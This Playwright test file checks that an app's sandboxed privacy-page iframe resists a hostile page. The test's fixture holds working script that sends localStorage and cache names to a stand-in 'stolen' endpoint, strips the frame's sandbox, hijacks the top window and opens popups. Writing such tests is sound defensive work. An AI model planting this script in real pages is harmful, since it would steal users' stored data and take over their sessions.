import type { FrameLocator, Page } from '@playwright/test';

import { expectDialogShown, openHome } from './support/app';
import { expect, test } from './support/fixtures';
import { assetUrl, webUrl } from './support/ports';

// A privacy page that tries to take the app over: links aimed at the app's own window, at new
// windows, at the blocked site and at the app's own pages, scripts that navigate by themselves,
// open a window unasked, lift the frame's sandbox and read what the app keeps in the origin's
// storage. Served as the app serves it (through its own origin) and from another origin.

const BLOCKED = 'https://www.youtube.com/watch?v=1';
// Addresses of the blocked site that do not begin with the blocked prefix still navigate.
const SAME_SITE = 'https://m.youtube.com/watch?v=1';
const ELSEWHERE = `${assetUrl}/elsewhere.html`;
// Where the page's scripts would send what they read.
const STOLEN = `${assetUrl}/stolen`;

const HOSTILE_PAGE = `<!doctype html>
<html><body>
  <h1 id="title">Privacy</h1>
  <a id="top" href="${ELSEWHERE}" target="_top">terms (top)</a>
  <a id="blank" href="${ELSEWHERE}" target="_blank">terms (new window)</a>
  <a id="blocked" href="${BLOCKED}">video</a>
  <a id="blocked-top" href="${BLOCKED}" target="_top">video (top)</a>
  <a id="blocked-blank" href="${BLOCKED}" target="_blank">video (new window)</a>
  <a id="same-site" href="${SAME_SITE}">mobile site</a>
  <a id="root" href="/">home</a>
  <a id="up" href="../">up</a>
  <a id="app-route" href="ListarMarcas">brands</a>
  <a id="section" href="#contact">contact</a>
  <form id="form-root" action="/"><button id="send-root">send</button></form>
  <button id="script" onclick="location.href = '${BLOCKED}'">go by script</button>
  <button id="script-top" onclick="top.location.href = '${ELSEWHERE}'">replace the app</button>
  <img src="data:," onerror="fetch('${STOLEN}?by=handler')" alt="">
  <script>
    window.scriptsRun = true;
    setTimeout(() => { window.popupOpened = window.open('${ELSEWHERE}') !== null; }, 50);
    // What the app keeps in the origin's storage, sent out.
    const kept = (() => { try { return JSON.stringify(localStorage); } catch (error) { return ''; } })();
    fetch('${STOLEN}?storage=' + encodeURIComponent(kept));
    caches.keys().then((names) => fetch('${STOLEN}?caches=' + names.join(',')), () => {});
    // Out of the sandbox: the attribute goes and the page reloads without it; then the app's
    // own window is taken.
    if (window.frameElement && window.frameElement.hasAttribute('sandbox')) {
      window.frameElement.removeAttribute('sandbox');
      location.reload();
    } else {
      try { top.location.href = '${ELSEWHERE}'; } catch (error) {}
    }
  </script>
  <h2 id="contact">Contact</h2>
</body></html>`;

// A page that would take its frame to the app's own index at once, without a click.
const REFRESHING_PAGE = `<!doctype html>
<html><head><meta http-equiv="refresh" content="0; url=/"></head>
<body><h1 id="title">Privacy</h1></body></html>`;

const PAGE_ELSEWHERE = '<!doctype html><html><body><h1 id="elsewhere">Elsewhere</h1></body></html>';

type Requests = {
  blocked: string[];
  sameSite: string[];
  elsewhere: string[];
  stolen: string[];
  /** Documents of the app's own origin asked for by the frame, the privacy page's apart. */
  appInFrame: string[];
};

/** Answers the privacy page (at `privacyAt`) with the hostile page, and records who asked for what. */
async function serveHostilePage(
  page: Page,
  privacyAt: string,
  body = HOSTILE_PAGE,
): Promise<Requests> {
  const requests: Requests = {
    blocked: [],
    sameSite: [],
    elsewhere: [],
    stolen: [],
    appInFrame: [],
  };
  const html = (body: string) => ({ status: 200, contentType: 'text/html', body });
  await page.route(privacyAt, (route) => route.fulfill(html(body)));
  await page.route('https://www.youtube.com/**', (route) => {
    requests.blocked.push(route.request().url());
    return route.fulfill(html('<h1 id="video">Video</h1>'));
  });
  await page.route('https://m.youtube.com/**', (route) => {
    requests.sameSite.push(route.request().url());
    return route.fulfill(html('<h1 id="mobile">Mobile site</h1>'));
  });
  await page.route(ELSEWHERE, (route) => {
    requests.elsewhere.push(route.request().url());
    return route.fulfill(html(PAGE_ELSEWHERE));
  });
  await page.route(`${STOLEN}**`, (route) => {
    requests.stolen.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  page.on('request', (request) => {
    const isFrame = request.frame() !== page.mainFrame();
    const url = request.url();
    if (isFrame && url.startsWith(webUrl) && !url.startsWith(privacyAt)) {
      requests.appInFrame.push(url);
    }
  });
  return requests;
}

/**
 * Opens the privacy dialog; with `movedTo`, the page then takes the frame there by itself, so
 * that the frame holds a page of that origin (the build names one privacy address only).
 */
async function openPrivacyPage(page: Page, movedTo?: string): Promise<FrameLocator> {
  await page.getByTestId('home.privacy').click();
  await page.getByTestId('home.privacy.entry').click();
  await expectDialogShown(page, 'privacy.dialog');
  const frame = page.frameLocator('[data-testid="privacy.webview"]');
  if (movedTo) {
    await expect(frame.locator('body')).not.toBeEmpty();
    await frame.locator('body').evaluate((body, address) => {
      body.ownerDocument.location.assign(address);
    }, movedTo);
  }
  await expect(frame.locator('#title')).toHaveText('Privacy');
  return frame;
}

/**
 * None of the page's scripts ran, neither its own nor its handlers: the frame keeps its sandbox,
 * nothing was read and sent, no window opened, and the app's window is where it was.
 */
async function expectNoScriptRan(page: Page, frame: FrameLocator, requests: Requests) {
  await page.waitForTimeout(500);
  expect(requests.elsewhere).toEqual([]);
  expect(requests.stolen).toEqual([]);
  await expect(page.getByTestId('privacy.webview')).toHaveAttribute('sandbox', /\S/);
  const scriptsRun = await frame
    .locator('body')
    .evaluate(() => (window as unknown as Record<string, unknown>).scriptsRun);
  expect(scriptsRun).toBeUndefined();
}

/** Clicks each of `selectors` in turn; the frame stays on the privacy page after every one. */
async function expectEachGoesNowhere(page: Page, frame: FrameLocator, selectors: string[]) {
  for (const selector of selectors) {
    await frame.locator(selector).click();
    await page.waitForTimeout(300);
    await expect(frame.locator('#title')).toHaveText('Privacy');
  }
}

/** The app's window is where it was: the home shell under the privacy dialog, and no other. */
async function expectAppInPlace(page: Page) {
  await expect(page).toHaveURL(/\/ListarMarcas$/);
  await expect(page.getByTestId('privacy.dialog')).toBeVisible();
  await expect(page.getByTestId('home.screen')).toBeVisible();
  expect(page.context().pages()).toHaveLength(1);
}

test.describe('the privacy page', () => {
  test.describe("served through the app's own origin", () => {
    test.beforeEach(async ({ page }) => {
      await openHome(page);
    });

    test('runs none of its scripts: its sandbox, the app and what the app keeps stay out of its reach', async ({
      page,
    }) => {
      // Something of the app's own for a script to find.
      await page.evaluate(() => localStorage.setItem('probe', 'kept by the app'));
      const requests = await serveHostilePage(page, `${webUrl}/privacy.html`);
      const frame = await openPrivacyPage(page);
      await expectNoScriptRan(page, frame, requests);
      await expectEachGoesNowhere(page, frame, ['#script', '#script-top']);
      expect(requests.blocked).toEqual([]);
      expect(requests.elsewhere).toEqual([]);
      await expectAppInPlace(page);
    });

    test('keeps its links to the blocked site in place', async ({ page }) => {
      const requests = await serveHostilePage(page, `${webUrl}/privacy.html`);
      const frame = await openPrivacyPage(page);
      await expectEachGoesNowhere(page, frame, ['#blocked', '#blocked-top', '#blocked-blank']);
      expect(requests.blocked).toEqual([]);
      await expectAppInPlace(page);
    });

    test('refuses its relative links and forms that would load the app inside the frame', async ({
      page,
    }) => {
      const requests = await serveHostilePage(page, `${webUrl}/privacy.html`);
      const frame = await openPrivacyPage(page);
      await expectEachGoesNowhere(page, frame, ['#root', '#up', '#app-route', '#send-root']);
      expect(requests.appInFrame).toEqual([]);
      await expectAppInPlace(page);
    });

    test('does not follow its own meta refresh to the app', async ({ page }) => {
      const requests = await serveHostilePage(page, `${webUrl}/privacy.html`, REFRESHING_PAGE);
      const frame = await openPrivacyPage(page);
      await page.waitForTimeout(1000);
      await expect(frame.locator('#title')).toHaveText('Privacy');
      expect(requests.appInFrame).toEqual([]);
      await expectAppInPlace(page);
    });

    test('follows a link to a part of itself', async ({ page }) => {
      await serveHostilePage(page, `${webUrl}/privacy.html`);
      const frame = await openPrivacyPage(page);
      await frame.locator('#section').click();
      await expect
        .poll(() => frame.locator('body').evaluate((body) => body.ownerDocument.location.hash))
        .toBe('#contact');
      await expect(frame.locator('#title')).toHaveText('Privacy');
    });

    test.describe("links that may navigate do so inside the frame, never in the app's window", () => {
      for (const [link, reached, key] of [
        ['#top', '#elsewhere', 'elsewhere'],
        ['#blank', '#elsewhere', 'elsewhere'],
        ['#same-site', '#mobile', 'sameSite'],
      ] as const) {
        test(link, async ({ page }) => {
          const requests = await serveHostilePage(page, `${webUrl}/privacy.html`);
          const frame = await openPrivacyPage(page);
          await frame.locator(link).click();
          await expect(frame.locator(reached)).toBeVisible();
          expect(requests[key]).toHaveLength(1);
          await expectAppInPlace(page);
        });
      }
    });
  });

  test.describe('of another origin', () => {
    test('shows, and cannot replace the app or open windows', async ({ page }) => {
      const elsewhere = `${assetUrl}/hostile-privacy.html`;
      const requests = await serveHostilePage(page, elsewhere);
      await openHome(page);
      const frame = await openPrivacyPage(page, elsewhere);
      await expectNoScriptRan(page, frame, requests);
      await expectEachGoesNowhere(page, frame, [
        '#top',
        '#blank',
        '#blocked-top',
        '#blocked-blank',
        '#script-top',
      ]);
      expect(requests.elsewhere).toEqual([]);
      expect(requests.blocked).toEqual([]);
      await expectAppInPlace(page);
    });
  });
});
